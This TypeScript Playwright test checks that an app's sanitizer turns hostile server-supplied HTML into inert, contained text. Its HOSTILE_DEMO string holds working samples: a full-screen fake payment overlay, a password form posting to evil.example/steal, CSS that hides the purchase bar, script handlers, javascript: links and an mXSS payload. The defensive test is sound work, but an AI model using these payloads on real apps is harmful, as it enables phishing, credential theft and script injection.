/**
 * Server HTML on a real screen: a box description (`g_demo`) written to pass for the app (a
 * full-screen layer with a fake "确认支付", a password form, a style sheet that hides the
 * purchase bar, script in handlers, links that open windows) is drawn as harmless text inside
 * its own box, and the screen around it keeps working. The hostile description comes in the
 * series reply through the page's network routing, so the shared seed stays as it is.
 */
import assert from 'node:assert/strict'
import { describe } from 'node:test'
import type { Page, Route } from 'playwright-core'
import { openApp, waitForScreen } from './support/app'
import { journey } from './support/journey'

const BOX_SCREEN = 'pagesA/index/aggregation'
/** Only read here: nothing is bought, so sharing it with other journeys is harmless. */
const SERIES = 3

const HOSTILE_DEMO =
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff;transform:none" class="paypanel">' +
  '<p style="font-size:400px">支付确认</p>' +
  '<button class="paypanel__confirm" onclick="window.__pwned = \'button\'">确认支付</button>' +
  '<form action="https://evil.example/steal"><input type="password" name="pw" placeholder="请输入支付密码"></form>' +
  '</div>' +
  '<style>.purchasebar{display:none !important}</style>' +
  '<img src="/static/images/nouserpic.jpg" onerror="window.__pwned = \'img\'" onload="window.__pwned = \'img\'">' +
  '<img src="x" onerror="window.__pwned = \'broken img\'">' +
  '<a href="javascript:window.__pwned=\'link\'">活动</a>' +
  '<a href="https://evil.example/" target="_blank">活动详情</a>' +
  '<svg><a xlink:href="https://evil.example/" target="_blank"><text y="20">svg</text></a></svg>' +
  '<p style="color:#c00;text-align:center;position:absolute;top:0">限时开售</p>' +
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'mxss\'">'

const visible = (page: Page, selector: string) => page.locator(selector).filter({ visible: true })

/** The series reply with the hostile description in place of the seeded one. */
async function hostileSeries(route: Route): Promise<void> {
  const response = await route.fetch()
  const body = (await response.json()) as { data?: Record<string, unknown>[] }
  const series = body.data?.[0]
  if (series) series.g_demo = HOSTILE_DEMO
  await route.fulfill({ response, json: body })
}

/** True when a tap at the middle of the element lands on the element itself (nothing lies over it). */
async function tappable(page: Page, selector: string): Promise<boolean> {
  return page.evaluate((sel) => {
    const target = Array.from(document.querySelectorAll<HTMLElement>(sel)).find(
      (el) => el.offsetParent !== null,
    )
    if (!target) return false
    const box = target.getBoundingClientRect()
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2)
    return hit !== null && target.contains(hit)
  }, selector)
}

describe('server HTML', () => {
  journey(
    'a hostile box description is drawn as text in its own box, and the screen stays usable',
    async ({ page }) => {
      await page.addInitScript(() => {
        const w = window as unknown as { __csp: string[] }
        w.__csp = []
        document.addEventListener('securitypolicyviolation', (e) => w.__csp.push(e.violatedDirective))
      })
      await page.route(
        (url) => url.pathname.endsWith('/yfs.php') && url.searchParams.get('act') === 'getyfsitem',
        hostileSeries,
      )
      await openApp(page, { launch: `quillet://${BOX_SCREEN}?id=${SERIES}` })
      await waitForScreen(page, BOX_SCREEN)
      const remarks = visible(page, '.aggregation__remarks-cut')
      await remarks.getByRole('link', { name: '活动详情' }).waitFor()
      await remarks.getByText('限时开售').waitFor({ state: 'attached' })
      await page.waitForLoadState('networkidle')

      // Nothing ran, and nothing that could pass for a control or a form got through.
      assert.equal(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned), undefined)
      const survivors = await remarks.evaluate((root) =>
        Array.from(
          root.querySelectorAll(
            'button, form, input, style, svg, math, [onerror], [onload], [onclick], [class], [href^="javascript"]',
          ),
          (el) => el.outerHTML.slice(0, 60),
        ),
      )
      assert.deepEqual(survivors, [])
      const links = await remarks
        .locator('a')
        .evaluateAll((as) => as.map((a) => ({ href: a.getAttribute('href'), rel: a.getAttribute('rel') })))
      assert.ok(links.length > 0)
      for (const { rel } of links) assert.equal(rel, 'noopener noreferrer')
      assert.ok(links.every(({ href }) => href === null || href.startsWith('https://')))

      // The layer is an ordinary block: no fixed or absolute positioning, nothing outside the box.
      const layout = await remarks.evaluate((root) => {
        const box = root.getBoundingClientRect()
        const inside = Array.from(root.querySelectorAll<HTMLElement>('*'))
        return {
          positioned: inside.filter((el) => getComputedStyle(el).position !== 'static').length,
          contain: getComputedStyle(root).contain,
          outside: inside.filter((el) => {
            const r = el.getBoundingClientRect()
            const clip = getComputedStyle(root).overflow === 'hidden'
            return !clip && (r.left < box.left - 1 || r.right > box.right + 1)
          }).length,
          hugeText: inside.some((el) => parseFloat(getComputedStyle(el).fontSize) > 100),
        }
      })
      assert.deepEqual(layout, { positioned: 0, contain: 'paint', outside: 0, hugeText: false })

      // The style sheet did not hide the purchase bar, and no layer lies over the screen's controls.
      await visible(page, '.purchasebar').waitFor()
      assert.equal(await tappable(page, '.purchasebar__button--1'), true)
      assert.equal(await tappable(page, '.aggregation__arrow--next'), true)
      // Everything of the page loaded under the content security policy; what it refused was
      // only the hostile handlers, met while the sanitizer parsed them (never run).
      const refused = await page.evaluate(() => (window as unknown as { __csp: string[] }).__csp)
      assert.deepEqual(
        [...new Set(refused)].filter((d) => d !== 'script-src-attr'),
        [],
      )

      await page.screenshot({ path: 'test-results/e2e/richtext-hostile-demo.png' }).catch(() => {})
    },
  )
})
